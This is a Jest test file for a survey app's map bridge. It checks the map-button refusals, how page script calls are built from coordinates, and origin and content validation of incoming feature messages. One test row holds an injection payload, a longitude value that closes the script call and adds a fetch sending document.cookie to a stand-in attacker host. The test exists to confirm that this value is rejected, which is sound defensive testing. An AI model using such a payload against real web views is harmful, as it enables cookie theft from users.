/*
 * Tests the map rules as plain functions, with no web view. A button press is first decided, then
 * flips the map and sends the page calls built from the record; a message coming back is checked
 * for origin and content before its text becomes the record's geom. Dependencies are small stubs,
 * and most refusal cases change one thing at a time so that the cause is clear.
 */
import { parseJson } from '@/data_model/json_text';
import { callScript } from '@/platform/map_web_view/shared';
import type { MapCall } from '@/platform/map_web_view/types';
import {
  acceptFeature,
  handleFeatureMessage,
  mapButtonDecision,
  mapCalls,
  pressMapButton,
} from '@/ui/project_form_ui/map_bridge_logic';

const HOST = 'https://survey.example.org';
const online = async () => true;
const offline = async () => false;

describe('map button', () => {
  const at = (lat: string, lon: string) => ({ lat, lon });

  it('refuses in order: no position, stored record, offline', async () => {
    // The stub stays offline throughout. The first press has all three causes against it, the
    // second has two and the third just this one, so each answer shows which cause comes first.
    const asked = jest.fn(offline);
    await expect(mapButtonDecision(at('', ''), false, asked)).resolves.toEqual({
      text: 'Please collect user location first.', color: 'red', seconds: 4,
    });
    await expect(mapButtonDecision(at('1.0', '2.0'), false, asked)).resolves.toEqual({
      text: 'Sorry! collected geo fature can not be edited.', color: 'default', seconds: 5,
    });
    // Connectivity is asked only once the first two checks pass.
    expect(asked).not.toHaveBeenCalled();
    await expect(mapButtonDecision(at('1.0', '2.0'), true, asked)).resolves.toEqual({
      text: 'Sorry! Map view required internet connection.', color: 'red', seconds: 4,
    });
  });

  // One coordinate is enough to open the map; the refusal needs both to be empty.
  it.each([[at('23.022500', '')], [at('', '72.571432')], [at('23.022500', '72.571432')]])(
    'toggles unless both lat and lon are empty (%p)',
    async (record) => {
      await expect(mapButtonDecision(record, true, online)).resolves.toBe('toggle');
    },
  );

  it('two accepted presses flip the map twice and make both calls each time', async () => {
    const record = at('23.022500', '72.571432');
    const sent: string[] = [];
    let visible = false;
    const deps = {
      // callPage writes each call out as script text, so order and arguments are compared
      // together. The ! is there because callScript may return no text.
      record: () => record, isNewRecord: () => true, formType: 'Polygon', isOnline: online,
      showNotice: jest.fn(), toggleMap: () => (visible = !visible), callPage: (c: MapCall) => sent.push(callScript(c)!),
    };
    await pressMapButton(deps);
    expect(visible).toBe(true);
    await pressMapButton(deps);
    expect(visible).toBe(false);
    // The script takes longitude first, though the record lists lat first. The calls also go out
    // on the press that hides the map, so the pair appears twice.
    const pair = ['showUserLocation(72.571432,23.022500,true)', "requestFeature('Polygon')"];
    expect(sent).toEqual([...pair, ...pair]);
    expect(deps.showNotice).not.toHaveBeenCalled();
  });

  it('a refused press shows its notice and sends nothing', async () => {
    const sent: MapCall[] = [];
    const showNotice = jest.fn();
    const toggleMap = jest.fn();
    // The position is present and the device online, so the stored record is the only cause left
    // for the refusal.
    await pressMapButton({
      record: () => at('23.022500', '72.571432'), isNewRecord: () => false, formType: 'Point',
      isOnline: online, showNotice, toggleMap, callPage: (c) => sent.push(c),
    });
    expect(showNotice).toHaveBeenCalledWith('Sorry! collected geo fature can not be edited.', {
      color: 'default', seconds: 5,
    });
    expect(toggleMap).not.toHaveBeenCalled();
    expect(sent).toEqual([]);
  });
});

describe('map calls', () => {
  it.each([
    ['Point', ['showUserLocation(72.571432,23.022500,true)', "requestFeature('Point')"]],
    ['Polygon', ['showUserLocation(72.571432,23.022500,true)', "requestFeature('Polygon')"]],
  ])('for a %s form, written out as the page scripts the Android view sends', (formType, scripts) => {
    const calls = mapCalls({ lat: '23.022500', lon: '72.571432' }, formType);
    // mapCalls may return null; calls?.map then gives undefined, and the comparison fails instead
    // of throwing.
    expect(calls?.map(callScript)).toEqual(scripts);
  });

  // The position becomes part of a script, so only plain decimals may pass. Number would accept
  // both '1e3' and ' 72.5', so the check must look at the text itself. '72,5' would read as two
  // arguments, and the first row would end the call early and add code after it.
  it.each([
    ['72.571432);fetch("https://evil.example/"+document.cookie);(', '23.022500'],
    ['72.571432', '1e3'],
    ['72,5', '23.0'],
    [' 72.5', '23.0'],
  ])('refuses a tampered position (lon %p, lat %p)', (lon, lat) => {
    const log = jest.fn();
    expect(mapCalls({ lat, lon }, 'Point', log)).toBeNull();
    expect(log).toHaveBeenCalledTimes(1);
  });

  it('refuses a form type without a feature', () => {
    // The position is a good one, so the form type alone causes the refusal.
    expect(mapCalls({ lat: '1.0', lon: '2.0' }, 'Edit', () => {})).toBeNull();
  });
});

describe('feature messages', () => {
  // The 1.50 is deliberate: parsing and writing the message again would give 1.5, so equality with
  // this text proves that it was kept untouched.
  const pointMessage =
    '{"result":"ok","data":{"type":"FeatureCollection","features":[{"type":"Feature","properties":{},' +
    '"geometry":{"type":"Point","coordinates":[72.5715,23.0226]}}]},"extra":1.50}';

  it('keeps an "ok" message whole, numbers as the page wrote them', () => {
    const answer = handleFeatureMessage(pointMessage, HOST, HOST);
    expect(answer).toEqual({ kind: 'ok', geom: pointMessage });
    const geom = parseJson((answer as { geom: string }).geom) as {
      data: { features: { geometry: { type: string } }[] };
    };
    expect(geom.data.features[0].geometry.type).toBe('Point');
  });

  // The origin must equal the host exactly: another scheme, an added port or a subdomain is enough
  // to be ignored. 'null' is the text browsers give for an opaque origin.
  it.each([
    ['http://survey.example.org'],
    ['https://survey.example.org:8443'],
    ['https://evil.survey.example.org'],
    ['null'],
  ])('ignores a message from %p', (origin) => {
    expect(handleFeatureMessage(pointMessage, origin, HOST).kind).toBe('ignored');
  });

  // Every row comes from the right origin, so the text alone is at fault. The last one would be a
  // valid "ok" message, but its padding of 1,000,001 characters takes it over the length limit.
  it.each([
    ['not JSON', 'Feature drawn'],
    ['a JSON array', '[{"result":"ok"}]'],
    ['a JSON text', '"ok"'],
    ['result other than "ok"', '{"result":"OK","data":{}}'],
    ['result missing', '{"data":{}}'],
    ['too long', `{"result":"ok","pad":"${'x'.repeat(1_000_001)}"}`],
  ])('ignores %s', (_label, text) => {
    expect(handleFeatureMessage(text, HOST, HOST).kind).toBe('ignored');
  });

  it('an accepted feature replaces geom, hides the map and shows the green notice', () => {
    // Starts with an older feature, so the test shows replacement and not just a first write.
    const record = { geom: '{"result":"ok","data":"old"}' };
    const hideMap = jest.fn();
    const showNotice = jest.fn();
    acceptFeature(pointMessage, { record: () => record, hideMap, showNotice });
    expect(record.geom).toBe(pointMessage);
    expect(hideMap).toHaveBeenCalled();
    expect(showNotice).toHaveBeenCalledWith('Featur collected successfully.', { color: 'green', seconds: 4 });
  });
});
